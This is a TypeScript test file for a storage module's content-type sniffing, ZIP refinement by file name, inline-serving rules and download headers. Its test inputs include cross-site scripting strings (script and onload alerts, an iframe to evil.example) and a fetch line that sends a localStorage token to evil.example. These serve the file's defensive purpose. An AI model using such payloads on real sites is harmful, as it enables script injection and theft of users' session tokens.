/*
 * Checks how stored content is classified and how it is then served. Small hand-built file heads
 * go through sniff, which judges by leading bytes and returns a type with a kind, or null. A
 * sniffed ZIP can then be narrowed by its file name through refineByName. The last group covers
 * the serving side: which types may open in the browser, and how a download's name is written into
 * its header.
 */
import { describe, expect, it } from "vitest";
import { attachmentDisposition, isInlineType, refineByName, sniff } from "../src/storage/content-types.js";
import { fileBytes } from "./helpers.js";

const text = (value: string): Uint8Array => new TextEncoder().encode(value);
/**
 * Strings become one byte per character through latin1 and number arrays are taken as they are, so
 * signatures can mix readable tags with raw values.
 */
const bytes = (...parts: Array<number[] | string>): Uint8Array =>
  Uint8Array.from(parts.flatMap((part) => (typeof part === "string" ? [...Buffer.from(part, "latin1")] : part)));
/** An ISO media file's first box: size, "ftyp", major brand, minor version, compatible brands. */
const ftyp = (major: string, ...compatible: string[]): Uint8Array =>
  bytes([0, 0, 0, 16 + 4 * compatible.length], "ftyp", major, [0, 0, 0, 0], ...compatible, [0, 0, 0, 8], "mdat");

describe("sniff", () => {
  // Several formats share an opening, so the cases go past the first bytes. RIFF files differ by
  // the tag at offset 8, and ftyp files by brand: "mif1" alone gives HEIF, but with "avif" among
  // the compatible brands it gives AVIF. For XML the root element decides, after any declaration,
  // comment or doctype is skipped. ftyp("heic", "mif1", "heic") declares a box of 16 + 4 × 2 = 24
  // bytes.
  it.each([
    ["JPEG", fileBytes("jpeg", 64), "image/jpeg", "picture"],
    ["PNG", fileBytes("png", 64), "image/png", "picture"],
    ["GIF", text("GIF89a\u0001\u0000"), "image/gif", "picture"],
    ["WebP", bytes("RIFF", [0, 0, 0, 0], "WEBPVP8 "), "image/webp", "picture"],
    ["HEIC", ftyp("heic", "mif1", "heic"), "image/heic", "picture"],
    ["HEIF (mif1, no heic brand)", ftyp("mif1", "mif1"), "image/heif", "picture"],
    ["AVIF", ftyp("avif", "mif1", "avif"), "image/avif", "picture"],
    ["AVIF under mif1", ftyp("mif1", "avif", "mif1"), "image/avif", "picture"],
    ["MP4 (isom)", fileBytes("mp4", 64), "video/mp4", "video"],
    ["MP4 (mp42)", ftyp("mp42", "isom"), "video/mp4", "video"],
    ["QuickTime (ftyp qt)", ftyp("qt  ", "qt  "), "video/quicktime", "video"],
    ["QuickTime without ftyp", bytes([0, 0, 0, 8], "wide", [0, 0, 0, 8], "mdat"), "video/quicktime", "video"],
    ["3GP", ftyp("3gp4", "3gp4", "isom"), "video/3gpp", "video"],
    ["WebM", fileBytes("webm", 64), "video/webm", "video"],
    ["Matroska", bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x82, 0x88], "matroska"), "video/x-matroska", "video"],
    ["AVI", bytes("RIFF", [0, 0, 0, 0], "AVI LIST"), "video/x-msvideo", "video"],
    ["M4A", ftyp("M4A ", "M4A ", "isom"), "audio/mp4", "audio"],
    ["MP3 with ID3", bytes("ID3", [4, 0, 0, 0, 0, 0, 0]), "audio/mpeg", "audio"],
    ["MP3 frame", bytes([0xff, 0xfb, 0x90, 0x64, 0, 0]), "audio/mpeg", "audio"],
    ["AAC (ADTS)", bytes([0xff, 0xf1, 0x50, 0x80, 0, 0]), "audio/aac", "audio"],
    ["Ogg", bytes("OggS", [0, 2, 0, 0]), "audio/ogg", "audio"],
    ["WAV", bytes("RIFF", [0, 0, 0, 0], "WAVEfmt "), "audio/wav", "audio"],
    ["FLAC", bytes("fLaC", [0, 0, 0, 34]), "audio/flac", "audio"],
    ["PDF", fileBytes("pdf", 64), "application/pdf", "pdf"],
    ["ZIP", bytes([0x50, 0x4b, 0x03, 0x04, 0x14, 0]), "application/zip", "archive"],
    ["SVG", text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), "image/svg+xml", "vector"],
    ["SVG after an XML declaration, a comment and a doctype", text('\uFEFF<?xml version="1.0"?>\n<!-- x -->\n<!DOCTYPE svg PUBLIC "-//W3C//DTD SVG 1.1//EN" "x">\n<svg>'), "image/svg+xml", "vector"],
    ["SVG with a namespace prefix", text('<svg:svg xmlns:svg="http://www.w3.org/2000/svg">'), "image/svg+xml", "vector"],
    ["HTML", text("<!doctype html><html><script>fetch('/x')</script>"), "text/html", "markup"],
    ["HTML in capitals after whitespace", text("\r\n\t  <HTML><BODY onload=alert(1)>"), "text/html", "markup"],
    ["HTML starting with a script", text("<script>alert(document.domain)</script>"), "text/html", "markup"],
    ["HTML starting with an iframe", text('<iframe src="https://evil.example">'), "text/html", "markup"],
    ["HTML starting with a comment that never ends", text("<!-- " + "x".repeat(5000)), "text/html", "markup"],
    ["XHTML", text('<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><script>x()</script></html>'), "text/html", "markup"],
    ["other XML", text('<?xml version="1.0"?><note><to>a</to></note>'), "application/xml", "markup"],
  ])("%s", (_name, head, type, kind) => {
    expect(sniff(head)).toEqual({ type, kind });
  });

  // Null means unrecognised, and text without leading markup belongs here, even when it is
  // JavaScript. The "random" bytes come from a formula (11, 48, 85, 122, …), so each run sees the
  // same input. Four FF bytes do carry the MPEG sync bits, but their bitrate index is invalid, so
  // the sync alone must not count as a match.
  it.each([
    ["empty", new Uint8Array(0)],
    ["plain text", text("just some words, no markup")],
    ["JavaScript", text("fetch('https://evil.example/?' + localStorage.getItem('token'))")],
    ["JSON", text('{"a": 1}')],
    ["random bytes", Uint8Array.from({ length: 64 }, (_, i) => (i * 37 + 11) % 256)],
    ["an unknown ftyp brand", ftyp("zzzz", "zzzz")],
    ["a RIFF file of another form", bytes("RIFF", [0, 0, 0, 0], "CDDA")],
    ["an FF byte without a valid MPEG frame", bytes([0xff, 0xff, 0xff, 0xff])],
  ])("finds no type in %s", (_name, head) => {
    expect(sniff(head)).toBeNull();
  });

  // The extension is matched without regard to case and can only choose among ZIP-based types:
  // "disguised.jpg" stays application/zip, because its content is not a picture.
  it.each([
    ["material.docx", "application/vnd.openxmlformats-officedocument.wordprocessingml.document"],
    ["planilha.XLSX", "application/vnd.openxmlformats-officedocument.spreadsheetml.sheet"],
    ["arquivo.zip", "application/zip"],
    ["disguised.jpg", "application/zip"],
  ])("names a ZIP %s as %s", (name, type) => {
    expect(refineByName({ type: "application/zip", kind: "archive" }, `trainings/t1/${name}`).type).toBe(type);
  });

  // The sniffed type outranks the name, so HTML called x.docx keeps being treated as HTML.
  it("never renames what is not a ZIP by its name", () => {
    expect(refineByName({ type: "text/html", kind: "markup" }, "trainings/t1/x.docx").type).toBe("text/html");
  });
});

describe("serving", () => {
  // Case and parameters after the semicolon are ignored, a bare "image/" without a subtype is
  // refused, and a missing type counts as not inline. HTML and XML stay out, although SVG is let
  // in.
  it.each([
    ["image/png", true],
    ["image/svg+xml", true],
    ["video/mp4", true],
    ["audio/mpeg", true],
    ["application/pdf", true],
    ["IMAGE/JPEG; charset=binary", true],
    ["text/html", false],
    ["text/plain", false],
    ["application/xml", false],
    ["application/octet-stream", false],
    ["application/zip", false],
    ["image/", false],
    [null, false],
  ])("opens %s inline: %s", (type, inline) => {
    expect(isInlineType(type)).toBe(inline);
  });

  it("names downloads in ASCII and in UTF-8, without quotes that end the header value", () => {
    // The folders are dropped and the name is written twice. In the plain form ç and both quotes
    // become underscores, since a raw quote would close the value early; in the UTF-8 form ç is
    // the bytes C3 A7, hence %C3%A7, and a quote is %22.
    expect(attachmentDisposition('trainings/t1/Tabela de preços "2026".html')).toBe(
      `attachment; filename="Tabela de pre_os _2026_.html"; filename*=UTF-8''Tabela%20de%20pre%C3%A7os%20%222026%22.html`,
    );
  });
});
